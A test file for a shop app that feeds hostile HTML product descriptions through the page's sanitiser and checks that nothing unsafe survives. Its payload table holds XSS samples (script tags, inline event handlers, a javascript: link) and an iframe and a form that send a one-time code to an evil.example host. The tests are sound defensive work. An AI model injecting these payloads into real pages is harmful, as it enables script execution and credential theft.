// @vitest-environment jsdom
// The sanitiser needs a DOM that parses markup as browsers do; happy-dom does not.
import { afterEach, describe, expect, it } from 'vitest';
import { cleanup, render, waitFor } from '@testing-library/preact';
import { setLinkOpener } from '../../utils/helpers/links';
import type { Route } from '../../framework/navigator';
import { RouteContext } from '../../framework/StackView';
import { DescriptionSheet, ProductTabs } from './ProductTabs';
import * as v from 'valibot';
import { ProductDetailSchema } from './productRecords';

// Unmounts what the test rendered, so that the next one starts with an empty document, and passes
// null to the link opener setter so no opener given by a test carries over.
afterEach(() => {
  cleanup();
  setLinkOpener(null);
});

/** What hostile product descriptions try; none of it may reach the page. */
const HOSTILE: [string, string][] = [
  ['a script', '<script>window.owned = 1</script>'],
  ['an error handler', '<img src="x" onerror="window.owned = 1">'],
  [
    'a tap handler over the page',
    '<p style="position:fixed;inset:0" onclick="window.owned = 2">Gift</p>',
  ],
  ['a script link', '<a href="javascript:window.owned = 3">Prize</a>'],
  ['a frame', '<iframe src="https://evil.example/frame"></iframe>'],
  ['a form', '<form action="https://evil.example/steal"><input name="otp"></form>'],
  ['an SVG load handler', '<svg onload="window.owned = 4"><circle r="9"></circle></svg>'],
  ['a style sheet', '<style>body{display:none}</style>'],
  ['a data picture', '<img src="data:image/svg+xml,%3Csvg%3E%3C/svg%3E">'],
  ['a picture of another scheme', '<img src="ftp://evil.example/p.png">'],
];

/** What of the sanitised markup could run, restyle, post or load from another scheme. */
function unsafeParts(root: Element): string[] {
  // Collects a label per finding instead of stopping at the first, so a failed assertion lists
  // everything that got through.
  const found: string[] = [];
  // Looks only inside the rendered HTML, leaving out the component's own buttons and icons. With
  // no such element the result is also empty, so callers must first wait for the text to appear.
  for (const el of root.querySelectorAll('.html-view *')) {
    const tag = el.tagName.toLowerCase();
    // No early exit after a match: an `svg` with `onload` gives both "svg" and "svg[onload]".
    if (['script', 'iframe', 'form', 'input', 'style', 'svg', 'object', 'embed'].includes(tag)) {
      found.push(tag);
    }
    for (const attr of el.attributes) {
      // The prefix test covers every inline event handler without a list of names.
      if (attr.name.startsWith('on') || attr.name === 'style') found.push(`${tag}[${attr.name}]`);
    }
    const href = el.getAttribute('href');
    // An allow list, so anything else is reported, including "javascript:", plain "http:" and
    // relative addresses.
    if (href !== null && !/^(https:|mailto:|tel:)/i.test(href)) found.push(`href ${href}`);
    const src = el.getAttribute('src');
    const scheme = src === null ? null : /^\s*([a-z][a-z0-9+.-]*):/i.exec(src)?.[1];
    if (scheme && !/^https?$/i.test(scheme)) found.push(`src ${src}`);
  }
  return found;
}

/**
 * Goes through the real schema, so fields not given here take their lenient defaults, such as ""
 * for the video.
 */
const record = (description: string) =>
  v.parse(ProductDetailSchema, { name: 'Kohl', description, reviews: [] });

describe('the description', () => {
  it.each(HOSTILE)('drops %s, in the tab and in the "Read More >" sheet', async (_, html) => {
    // The closing paragraph shows that content after the hostile part survived, so an empty result
    // cannot come from a description that was never rendered.
    const markup = `<p>Before</p>${html}<p>After</p>`;
    const tab = render(<ProductTabs record={record(markup)} />);
    await waitFor(() => expect(tab.container.textContent).toContain('After'));
    expect(unsafeParts(tab.container)).toEqual([]);
    // Removes the tab first, so just one rendering of the markup is in the document when the sheet
    // is checked.
    cleanup();
    const sheet = render(
      <RouteContext.Provider value={{ id: 'r1' } as Route}>
        <DescriptionSheet html={markup} />
      </RouteContext.Provider>,
    );
    await waitFor(() => expect(sheet.container.textContent).toContain('After'));
    expect(unsafeParts(sheet.container)).toEqual([]);
    // The payloads that run script write 1 to 4 here. The value is not reset between cases, so one
    // that ran would fail the later cases as well.
    expect((window as { owned?: number }).owned).toBeUndefined();
  });

  // The counterpart of the cases above: stripping all tags but keeping the text would pass those
  // and fail here.
  it('keeps the shop’s own formatting and web links', async () => {
    const view = render(
      <ProductTabs
        record={record(
          '<h3>Kohl</h3><ul><li><b>Deep</b> black</li></ul><a href="https://lumivo.example/offers">Offers</a>',
        )}
      />,
    );
    await waitFor(() => expect(view.container.querySelector('li b')?.textContent).toBe('Deep'));
    expect(view.container.querySelector('a')?.getAttribute('href')).toBe(
      'https://lumivo.example/offers',
    );
  });
});
